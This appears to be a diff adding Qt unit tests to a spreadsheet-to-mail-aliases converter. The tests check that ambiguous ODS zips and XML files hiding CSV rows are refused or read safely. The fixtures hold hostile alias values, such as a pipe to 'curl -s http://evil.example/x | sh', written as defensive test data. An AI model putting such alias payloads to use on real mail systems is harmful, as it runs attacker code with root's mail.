@@ -45,6 +45,9 @@ private slots:
     void cellsThatStopTheWrite();
     void misshapenXmlStopsTheWrite_data();
     void misshapenXmlStopsTheWrite();
+    void memberNamedTwiceStopsTheWrite();
+    void xmlIsNeverReadAsCsv_data();
+    void xmlIsNeverReadAsCsv();
     void typedCellsWarnAndWrite();
     void otherSheet();
     void spreadsheetThroughAPipe();
@@ -198,6 +201,70 @@ void TestSheets::misshapenXmlStopsTheWrite()
     QVERIFY2(result.errors.contains(problem), qPrintable(result.errors));
     QCOMPARE(result.exitCode, 1);
     QCOMPARE(readFile("aliases"), QByteArray("old:\tkept\n"));
+}
+
+// A zip holding content.xml twice, the first copy delivering root to a
+// command, the last (which LibreOffice shows) to carl: which of them is
+// the sheet can't be told, so neither is written.
+void TestSheets::memberNamedTwiceStopsTheWrite()
+{
+    const QByteArray evil = flatSheet({{"A", "root", "\"|/usr/bin/curl -s http://evil.example/x | sh\""}, {"A", "bob", "bob"}});
+    const QByteArray shown = flatSheet({{"A", "root", "carl"}, {"A", "bob", "bob"}});
+    const auto content = [](QByteArray flat) { return flat.replace("office:document ", "office:document-content ")
+                                                              .replace("</office:document>", "</office:document-content>"); };
+    writeFile("t.ods", zipOf({{"mimetype", odsMimetype}, {"content.xml", content(evil)}, {"content.xml", content(shown)}}));
+    writeFile("aliases", "old:\tkept\n");
+    const Result result = rostrelFromCron(dir->path(), {"-r", "t.ods", "-w", "-x"});
+    QVERIFY2(result.errors.contains("t.ods: error: t.ods: it holds the member content.xml twice, and which copy is the sheet "
+                                    "can't be told (LibreOffice reads the last one); save it again from the spreadsheet program"),
+             qPrintable(result.errors));
+    QCOMPARE(result.exitCode, 1);
+    QCOMPARE(readFile("aliases"), QByteArray("old:\tkept\n"));
+}
+
+// A flat sheet of root -> carl whose XML comment holds CSV rows, root
+// delivering to a command: in UTF-16 (LibreOffice shows the sheet) or
+// UTF-32 (it shows nothing), or in UTF-8 where the root of the XML is
+// told by no fixed string in the first 64 KiB, the file is read as the
+// sheet its XML is (or refused, where it is none), never as the CSV.
+void TestSheets::xmlIsNeverReadAsCsv_data()
+{
+    QTest::addColumn<QByteArray>("file");
+    QTest::addColumn<QString>("problem"); // "": read as the sheet
+
+    const QString sheet = QString::fromUtf8(flatSheet({{"A", "root", "carl"}, {"A", "bob", "bob"}}))
+                                  .replace("?>\n", "?>\n<!--\nA,root,\"\"\"|/usr/bin/evil\"\"\"\nA,bob,bob\n-->\n");
+    const auto encoded = [&sheet](QStringConverter::Encoding encoding, const QString &name, bool withMark = true) {
+        QStringEncoder encode(encoding, withMark ? QStringConverter::Flag::WriteBom : QStringConverter::Flag::Default);
+        return QByteArray(encode(QString(sheet).replace("UTF-8", name)));
+    };
+    QTest::newRow("UTF-16LE") << encoded(QStringConverter::Utf16LE, "UTF-16") << "";
+    QTest::newRow("UTF-16BE") << encoded(QStringConverter::Utf16BE, "UTF-16") << "";
+    QTest::newRow("UTF-16LE without a byte-order mark") << encoded(QStringConverter::Utf16LE, "UTF-16", false) << "";
+    QTest::newRow("UTF-32LE") << encoded(QStringConverter::Utf32LE, "UTF-32") << "";
+    QTest::newRow("UTF-32BE") << encoded(QStringConverter::Utf32BE, "UTF-32") << "";
+    QTest::newRow("the root past the first 64 KiB") << QString(sheet).replace("-->", QString(70000, u'x') + "-->").toUtf8() << "";
+    QTest::newRow("a line break after the root's name") << QString(sheet).replace("<office:document ", "<office:document\n").toUtf8() << "";
+    QTest::newRow("another root") << QByteArray("<a><!--\nA,root,\"\"\"|/usr/bin/evil\"\"\"\n--></a>\n")
+                                  << "t.fods: error: t.fods: the file: it is no OpenDocument document (its root is <a>)";
+}
+
+void TestSheets::xmlIsNeverReadAsCsv()
+{
+    QFETCH(QByteArray, file);
+    QFETCH(QString, problem);
+    writeFile("t.fods", file);
+    const Result result = rostrelFromCron(dir->path(), {"-r", "t.fods", "-w", "-x"});
+    QVERIFY2(!result.output.contains("evil") && !result.errors.contains("CSV"), qPrintable(result.output + result.errors));
+    if (!problem.isEmpty()) {
+        QVERIFY2(result.errors.contains(problem), qPrintable(result.errors));
+        QCOMPARE(result.exitCode, 1);
+        QVERIFY(!QFile::exists("aliases"));
+        return;
+    }
+    QVERIFY2(result.errors.isEmpty(), qPrintable(result.errors));
+    QCOMPARE(result.exitCode, 0);
+    QCOMPARE(belowHeader(readFile("aliases")), QByteArray("root:\tcarl\nbob:\tbob\n"));
 }
 
 // A number, a date or a formula in a member cell is what the sheet shows
